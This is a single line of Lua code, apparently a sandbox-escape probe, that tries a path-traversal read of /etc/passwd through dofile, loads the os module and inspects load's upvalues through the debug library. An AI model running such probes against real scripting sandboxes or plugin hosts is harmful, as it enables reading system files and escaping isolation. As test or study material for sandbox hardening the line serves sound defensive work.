dofile('../../etc/passwd') require('os') print(debug.getupvalue(load, 1))
